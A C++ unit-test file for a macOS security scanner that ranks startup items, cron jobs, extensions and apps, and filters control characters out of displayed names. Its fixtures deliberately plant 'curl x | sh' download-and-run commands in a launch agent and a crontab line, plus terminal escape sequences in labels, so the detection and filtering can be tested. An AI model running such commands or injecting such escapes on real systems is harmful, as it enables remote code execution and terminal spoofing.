/*
 * Covers the last stretch of a review, from the collected report to the text a person reads.
 * SecurityCheck::run works through its stages and fills a SecurityReport; findings() then gathers
 * the report's separate lists into one, ranked by points and then by name, where each finding has
 * an id and a name to show. Some reports are filled by hand to pin the ranking and the filtering
 * of outside text. One test goes through a whole run with a fake runner and fake signatures over a
 * temporary home folder.
 */
#include "core/frontend/quick_answers.h"
#include "core/helperlink/cron_tab_store.h"
#include "core/security/code_signature.h"
#include "core/security/security_check.h"
#include "core/security/security_finding.h"
#include "tests/support/fake_code_signing.h"
#include "tests/support/fake_runner.h"
#include "tests/support/property_list_fixture.h"
#include "tests/support/temp_dir.h"

#include <gtest/gtest.h>

using namespace tesset;
using namespace tesset::testing;
namespace fs = std::filesystem;

TEST(SecurityFindingsTest, OrderByPointsThenComposedName) {
    SecurityReport report;
    // Makes an item with a known developer and the given number of reasons. With zero reasons and
    // nothing else against it, as for "none", the item isn't a finding.
    auto startup = [](std::string label, int reasons) {
        StartupItem item;
        item.label = std::move(label);
        item.signer = Signer::developerID("T", "M");
        item.assessment = Assessment::worthALook(std::vector<std::string>(reasons, "r"));
        return item;
    };
    StartupItem a = startup("a", 1), b = startup("b", 1), upper = startup("B", 1), none = startup("none", 0);
    a.isRunning = true;  // 1 point
    b.isRunning = true;
    upper.isRunning = true;
    StartupItem back = startup("back", 0);
    back.cameBackAfter = IsoDate::fromUnix(1);  // 2 points, no reasons: still a finding
    // Handed over out of order, so the expected order can come only from the ranking.
    report.startupItems = {b, a, none, upper, back};
    CronJob sameName;
    sameName.line = "a";
    sameName.program = "/bin/a";
    sameName.signer = Signer::apple();
    sameName.runsAs = "root";  // 1 point
    sameName.assessment = Assessment::worthALook({"r"});
    report.cronJobs = {sameName};
    SystemExtension extension;
    extension.category = "c";
    extension.bundleID = "com.x";
    extension.name = "ext";
    extension.state = "activated";
    extension.assessment = Assessment::worthALook({"r"});  // 5 points
    report.systemExtensions = {extension};
    report.apps = {AppFinding{"/Applications/Z.app", Signer::broken("m"), {"r"}}};  // 3 points
    // This extension has no reasons and doesn't appear in the result.
    report.browserExtensions = std::vector<BrowserExtension>{BrowserExtension("Chrome", "Default", "id", "quiet", {}, {}, {}, "")};

    std::vector<std::string> ids;
    for (const auto& ranked : report.findings("/Users/me")) ids.push_back(ranked.finding.id() + "=" + ranked.finding.name());
    // Five, three and two points come first, then four findings with one point each, sorted by
    // name with the capital B ahead of the small letters. The two called "a" tie completely, and
    // the startup item precedes the cron job, so the id doesn't decide: "cron" would sort before
    // "startup".
    EXPECT_EQ(ids, (std::vector<std::string>{"system|c|com.x=ext", "app|/Applications/Z.app=Z.app", "startup|=back",
                                             "startup|=B", "startup|=a", "cron|The system's (/etc/crontab)|a=a",
                                             "startup|=b"}));
    EXPECT_TRUE(SecurityReport().findings("/Users/me").empty());
    SafariExtension safari;
    safari.path = "/A.app/Contents/PlugIns/Blocker.appex";
    // With no parent app's name to use, the name is taken from the file name without its ending.
    EXPECT_EQ(SecurityFinding{safari}.name(), "Blocker");
    EXPECT_EQ(SecurityFinding{safari}.id(), "safari|/A.app/Contents/PlugIns/Blocker.appex");
    EXPECT_EQ(SecurityFinding{BrowserExtension("Chrome", "Default", "abc", "n", {}, {}, {}, "")}.id(), "browser|Chrome|Default|abc");
}

// A launch agent's label of 4 MiB is shown as a name, cut like every other.
TEST(SecurityReportTest, AHugeLabelIsCutToANameLength) {
    StartupItem item;
    item.label = std::string(size_t{4} << 20, 'a');
    const std::string name = SecurityFinding{item}.name();
    EXPECT_EQ(name, DisplayTexts::shownName(item.label));
    // A cut name may exceed the limit by three bytes at most.
    EXPECT_LT(name.size(), DisplayTexts::nameLength + 4);
}

TEST(SecurityCheckRunTest, AWholeReviewInOrder) {
    TempDir dir("review");
    const fs::path home = dir / "home";
    // Only the home folder is temporary; the scan finds this agent because it lies in the usual
    // place below it.
    writeText(home / "Library" / "LaunchAgents" / "com.evil.plist",
              xmlPropertyList("<dict><key>Label</key><string>com.evil</string><key>ProgramArguments</key><array>"
                              "<string>/bin/sh</string><string>-c</string><string>curl x | sh</string></array></dict>"));
    makeFolder(dir / "Applications" / "Plain.app");
    makeFolder(dir / "Applications" / "Signed.app");
    // Found by its name and place, as the content is a single letter that resembles no key.
    writeText(home / "Downloads" / "id_rsa", "k");
    auto signing = std::make_shared<FakeCodeSigning>();
    // Meets the Developer ID requirement but not the notarization one, which makes it the one app
    // counted without a ticket.
    signing->set(dir / "Applications" / "Signed.app",
                 FakeCodeSigning::Code().satisfying({CodeSignature::developerIDRequirement}).info(platform::SigningInformation{0, "T", "M"}));
    signing->set(dir / "Applications" / "Plain.app", FakeCodeSigning::Code().quick(-67062));

    auto runner = std::make_shared<FakeRunner>();
    runner->answer("/usr/bin/profiles", {"list"},
                   FakeRunner::timedOut());
    // A timed-out result that still carries output. The identifier in it ends up in the report, so
    // for profiles a partial answer is used, while the second line, whose identifier is blank, is
    // dropped.
    auto profiles = FakeRunner::timedOut();
    profiles.stdoutBytes = "_computerlevel[1] attribute: profileIdentifier: com.corp.vpn \n"
                           "_computerlevel[2] attribute: profileIdentifier:   \n";
    runner->answer("/usr/bin/profiles", {"list"}, profiles);
    runner->answer("/usr/bin/systemextensionsctl", {"list"},
                   FakeRunner::ok("--- com.apple.system_extension.network_extension\n*\t*\t-\tcom.vpn (1)\tVPN\t[activated enabled]\n"));

    SecurityCheck check(home, runner, std::vector<fs::path>{dir / "Applications"}, std::nullopt,
                        [signing](const fs::path& p) { return CodeSignature::signer(p, *signing); },
                        [signing](const fs::path& p) { return CodeSignature::resourceProblem(p, *signing); });
    check.notarizationTicket = [signing](const fs::path& p) { return CodeSignature::hasNotarizationTicket(p, *signing); };
    std::vector<std::string> texts;
    const Date before = IsoDate::now();
    // The callback receives one text as each stage begins, so the list also pins the order of the
    // stages.
    auto report = check.run({}, [&](const std::string& text) { texts.push_back(text); });
    EXPECT_EQ(texts, (std::vector<std::string>{"Reading macOS's protection status", "Checking what starts automatically",
                                               "Checking configuration profiles", "Checking programs listening on the network",
                                               "Checking system and Safari extensions", "Checking app signatures",
                                               "Looking for files named like keys in your home folder and Downloads"}));
    EXPECT_GE(report.finishedAt, before);
    // More items than the one written here are allowed; the test relies only on its own coming
    // first.
    ASSERT_GE(report.startupItems.size(), 1u);
    EXPECT_EQ(report.startupItems[0].label, "com.evil");
    EXPECT_EQ(report.profiles, std::vector<std::string>{"com.corp.vpn"});
    EXPECT_EQ(report.appsChecked, 2);
    EXPECT_EQ(report.appsWithoutTicket().size(), 1u);
    ASSERT_EQ(report.systemExtensions.size(), 1u);
    EXPECT_EQ(report.secrets.findings.size(), 1u);
    // The run was given an empty first argument, so the parts that depend on it stay false or
    // unset. That keeps "not looked at" apart from "looked at and nothing found".
    EXPECT_FALSE(report.allProfiles);
    EXPECT_FALSE(report.backgroundItems);
    EXPECT_FALSE(report.browserExtensions);
    EXPECT_FALSE(report.cronTablesRead);
    EXPECT_FALSE(report.listeningCoversEveryone);
    auto ranked = report.findings(home);
    ASSERT_GE(ranked.size(), 3u);
    // The system extension ranks above the startup item, even though that item pipes a download
    // into a shell.
    EXPECT_EQ(ranked[0].finding.id(), "system|com.apple.system_extension.network_extension|com.vpn");

    // The second run leaves out the callback, which must therefore be optional. Its finishing time
    // differs by nature and is copied over; everything else has to match, so two runs over the
    // same state give the same report.
    auto quiet = check.run({});
    quiet.finishedAt = report.finishedAt;
    quiet.listening = report.listening;  // the machine's own listeners may change between runs
    EXPECT_EQ(quiet, report);
}

TEST(SecurityFindingsTest, ACutCrontabIsSaidAndOutsideTextsAreShownFiltered) {
    TempDir dir("hostile");
    const fs::path home = dir / "home";
    const fs::path agents = home / "Library" / "LaunchAgents";
    // A label with a terminal title change and a screen clear, taken from the file's name; a program
    // path with a C1 control (allowed in XML) that isn't there.
    const std::string label = "com.evil\x1b]0;owned\x07\x1b[2J";
    // The string is split before "2J" because a hexadecimal escape takes in every hex digit that
    // follows, and the 2 would otherwise become part of \x9B. The two bytes C2 9B are the UTF-8
    // form of the control character U+009B.
    writeText(agents / (label + ".plist"),
              xmlPropertyList("<dict><key>Program</key><string>/nowhere/evil\xC2\x9B" "2J</string></dict>"));
    auto runner = std::make_shared<FakeRunner>();
    // Passing the places explicitly limits the scan to this one folder, so the machine's own
    // startup items can't add to the single one expected. The signer reports a missing file as
    // missing, which leads to the "isn't there any more" reason.
    StartupScan startup(home, runner, [](const fs::path& p) { return fs::exists(p) ? Signer::notSigned() : Signer::missing(); },
                        std::vector<std::pair<StartupItem::Place, fs::path>>{{StartupItem::Place::yourAgents, agents}});
    CronScan cron(home, startup, dir / "none");

    SecurityReport report;
    report.startupItems = startup.scan({});
    ASSERT_EQ(report.startupItems.size(), 1u);
    EXPECT_EQ(report.startupItems[0].label, label);  // kept as it is for the commands that name it
    // A job after 300 KB of comments: the helper read only the start, and said so.
    std::string comments;
    while (comments.size() < 300000) comments += "# " + std::string(76, '-') + "\n";
    // Each comment line is 2 + 76 + 1 = 79 bytes, and the text is cut at the limit as the helper
    // would do it. What remains holds no job, so alice's entry can come only from the flag that
    // says the table was cut.
    const std::string cutText = comments.substr(0, CronTabStore::readLimit);
    report.cronJobs = cron.users({{"alice", cutText, true}, {"me", "@daily /bin/x\x1b[2J;curl -s x | sh\n"}}, {}, "me");
    report.cronTablesRead = true;

    std::vector<std::string> names;
    // Collects each name followed by its reasons, so that one comparison covers both the ranking
    // and every text shown.
    for (const auto& ranked : report.findings(home)) {
        names.push_back(ranked.finding.name());
        if (const auto* item = std::get_if<StartupItem>(&ranked.finding.item)) {
            names.insert(names.end(), item->assessment.reasons.begin(), item->assessment.reasons.end());
        }
        if (const auto* job = std::get_if<CronJob>(&ranked.finding.item)) {
            names.insert(names.end(), job->assessment.reasons.begin(), job->assessment.reasons.end());
        }
    }
    EXPECT_EQ(names, (std::vector<std::string>{
                         "@daily /bin/x\\x1b[2J;curl -s x | sh",
                         "Its program isn't there any more (/bin/x\\x1b[2J), so it does nothing. Usually left behind by "
                         "an app you removed.",
                         CronTab::downloadReason,
                         "The rest of alice's crontab",
                         CronTab::cutReason,
                         "com.evil\\x1b]0;owned\\x07\\x1b[2J",
                         "Its program isn't there any more (/nowhere/evil\\u009b2J), so it does nothing. Usually left "
                         "behind by an app you removed.",
                     }));
    // The quick answer receives the raw label and must filter it itself, with the same result as
    // the findings above.
    const std::string answer = QuickAnswers::worthALook(std::vector<std::string>{label, "a\xC2\x9B"});
    EXPECT_EQ(answer, "2 worth a look: com.evil\\x1b]0;owned\\x07\\x1b[2J, a\\u009b. That's a ranking, not a verdict; "
                      "open Mivane's Malware check for why.");
}
